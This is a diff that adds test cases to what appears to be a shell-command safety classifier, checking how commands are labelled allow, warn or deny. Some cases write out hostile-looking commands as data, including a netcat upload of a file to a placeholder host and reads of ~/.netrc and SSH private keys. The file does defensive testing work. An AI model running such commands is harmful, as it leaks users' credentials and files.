@@ -620,6 +620,11 @@ describe('option words, special programs and paths by the word that decides', ()
     ['linux', 'export -fn', ENV],
     ['linux', 'ps e -p 1', ENV],
     ['linux', 'ps axe', ENV],
+    // A setting's value and env's wrapped command are read on; cmd's input file may have no name.
+    ['linux', 'local X=~/.bashrc', T.protectedWrite('~/.bashrc')],
+    ['linux', 'readonly X=~/.bashrc', T.protectedWrite('~/.bashrc')],
+    ['linux', 'env FOO=1 ls ~/.netrc', T.secretRead('"~/.netrc"')],
+    ['win32', 'nc host.test 80 < notes.txt', T.upload('nc', 'a file')],
     // A runner's `-a FILE` reads the file it hands on, among other options and by every spelling.
     ['linux', 'xargs -a ~/.ssh/id_rsa echo', T.secretRead('"~/.ssh/id_rsa"')],
     ['linux', 'xargs --arg-file=~/.netrc echo', T.secretRead('"~/.netrc"')],
@@ -695,6 +700,21 @@ describe('option words, special programs and paths by the word that decides', ()
     ['win32', 'wmic nicconfig get settingid', 'allow', null, { staysInside: true }],
     ['linux', 'ps -o pid,time', 'allow', null, { readsSecret: false }],
     ['linux', 'ps -o user,pid', 'allow', null, { readsSecret: false }],
+    // A program's own rule is its whole reading: a word naming a key or a startup file is no read.
+    ['win32', 'reg query HKCU\\x /f ~/.bashrc', 'allow', null, { readsSecret: false }],
+    ['win32', 'icacls ~/.ssh/id_rsa', 'allow', null, { readsSecret: false }],
+    ['linux', 'systemctl status ~/.ssh', 'warn', null, { ...unknown, readsSecret: false }],
+    ['linux', 'yes ~/.netrc', 'warn', T.resourceHeavy('yes'), { ...unknown, readsSecret: false }],
+    ['linux', 'nc -l 8080 ~/.netrc', 'deny', null, { readsSecret: false }],
+    ['win32', 'Copy-Item HKCU:\\x ~/.ssh/id_rsa', 'deny', null, { readsSecret: false }],
+    ['win32', 'wmic process call create ~/.ssh/id_rsa', 'deny', null, { readsSecret: false }],
+    ['win32', 'net use Z: ~/.ssh', 'deny', null, { readsSecret: false }],
+    ['linux', 'defaults write com.x p ~/.netrc', 'deny', null, { readsSecret: false }],
+    ['linux', 'xargs -P 0 echo ~/.netrc', 'deny', null, { readsSecret: false }],
+    ['linux', 'npm config set x ~/.netrc', 'deny', null, { unreadable: false }],
+    ['linux', 'chmod u+r+x x', 'warn', null, { staysInside: false }],
+    // `cd` alone goes home: what runs after it is outside.
+    ['linux', 'cd && ls', 'allow', null, { staysInside: false }],
     // Programs that share a subcommand's or a word's name with a special one.
     ['linux', 'nvm use 18', 'warn', null, unknown],
     ['win32', 'netsh interface ip set dns x', 'warn', null, unknown],
